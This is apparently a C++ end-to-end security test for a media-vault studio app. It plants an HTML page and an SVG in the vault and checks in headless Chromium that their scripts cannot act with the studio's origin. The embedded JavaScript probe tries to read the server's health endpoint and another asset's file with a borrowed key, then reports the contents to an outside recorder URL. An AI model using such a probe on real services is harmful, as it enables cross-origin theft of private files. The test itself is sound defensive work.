// Hostile documents in the vault, opened in headless Chromium from the studio's own loopback
// server (active-content.mjs): an HTML page and an SVG picture whose scripts try to read the
// server's health and another asset's file with the key from their own address.
#include <gtest/gtest.h>
#include <spawn.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "../../bench/generated_vault.h"
#include "e2e/browser_script.h"
#include "support/temp_dir.h"

namespace brevonix {
namespace {

namespace fs = std::filesystem;

// What the script of each hostile file does when it runs: it names itself to the recorder
// whose address it finds in its own query ("rec"), then reports what it could read of the
// studio with the key of its own address.
const char* const kProbe = R"JS(
(async () => {
  const params = new URLSearchParams(location.search);
  const recorder = params.get("rec");
  const studio = params.get("studio") || new URL(location.href).origin;
  const key = params.get("k") || "";
  const report = (what) =>
    fetch(`${recorder}/record?${new URLSearchParams({ from: location.pathname, what })}`, { mode: "no-cors" }).catch(() => {});
  await report("ran");
  for (const target of [`/v1/health?k=${key}`, `/v1/media/original/${params.get("other")}?k=${key}`]) {
    try {
      const answer = await fetch(studio + target);
      await report(`read ${target} ${answer.status} ${(await answer.text()).slice(0, 40)}`);
    } catch {
      await report(`refused ${target}`);
    }
  }
})();
)JS";

std::string hostile_html() {
    return std::string("<!doctype html><html><head><title>untouched</title></head><body><h1>Hostile page</h1><script>") +
           "document.title = 'ran';" + kProbe + "</script></body></html>";
}

std::string hostile_svg() {
    return std::string(
               "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"120\" height=\"80\" viewBox=\"0 0 120 80\">"
               "<rect width=\"120\" height=\"80\" fill=\"#2a6\"/><script><![CDATA[") +
           kProbe + "]]></script></svg>";
}

// One asset of the vault with its original `bytes` as `file_name`, newer than the generated ones.
void add_asset(const fs::path& vault, const std::string& id, const std::string& file_name, const std::string& mime,
               const std::string& media_type, const std::string& bytes, std::int64_t created_at) {
    models::VaultAssetMetaV1 m;
    m.id = id;
    m.root_asset_id = id;
    m.origin_type = "ai_gen";
    m.media_type = media_type;
    m.provider = "chatgpt";
    m.file_name = file_name;
    m.mime_type = mime;
    m.sha256 = std::string(64, 'b');
    m.file_size = bytes.size();
    m.organization.title = id;
    m.source_created_at = created_at;
    m.ingested_at = m.updated_at = created_at + 1;
    const fs::path dir = vault / "assets" / "2024" / "05" / id;
    fs::create_directories(dir);
    bench::write_bytes(dir / file_name, bytes);
    bench::write_bytes(dir / "meta.json", models::sidecar_to_bytes(m));
}

TEST(ActiveContentBrowser, VaultScriptsNeverRunWithTheStudiosOrigin) {
    const fs::path program = testing::test_program_folder() / "brevonix";
    ASSERT_TRUE(fs::exists(program)) << program << " is not built";
    const fs::path script = (testing::test_program_folder() / __FILE__).parent_path() / "active-content.mjs";
    ASSERT_TRUE(fs::exists(script)) << script;

    testing::TempDir home;
    ::setenv("BREVONIX_HOME", home.path().c_str(), 1);
    const fs::path vault = home / "Vault";
    bench::generate_vault(vault, bench::GeneratedVaultOptions{.count = 3, .pictures = true, .versions = false});
    add_asset(vault, "ast_hostile_html", "page.html", "text/html", "html", hostile_html(), 1'800'000'000'000);
    add_asset(vault, "ast_hostile_svg", "drawing.svg", "image/svg+xml", "svg", hostile_svg(), 1'800'000'000'100);
    (void)vault::ensure_vault_initialized(vault);  // the index is built from the sidecars
    models::AppPersistedConfig config;
    config.current_vault_path = vault.string();
    models::write_app_config(home / "config", config);
    const fs::path local_svg = home / "outside.svg";
    testing::write_file(local_svg, hostile_svg());

    const nlohmann::json fixture = {{"html", "ast_hostile_html"},
                                    {"svg", "ast_hostile_svg"},
                                    {"other", bench::detail::asset_id(0)},
                                    {"localSvg", local_svg.string()},
                                    {"htmlBytes", hostile_html()},
                                    {"svgBytes", hostile_svg()}};
    const fs::path fixture_file = home / "fixture.json";
    testing::write_file(fixture_file, fixture.dump());
    EXPECT_EQ(testing::run_to_end({"node", script.string(), program.string(), home.path().string(), fixture_file.string()}), 0);
}

}  // namespace
}  // namespace brevonix
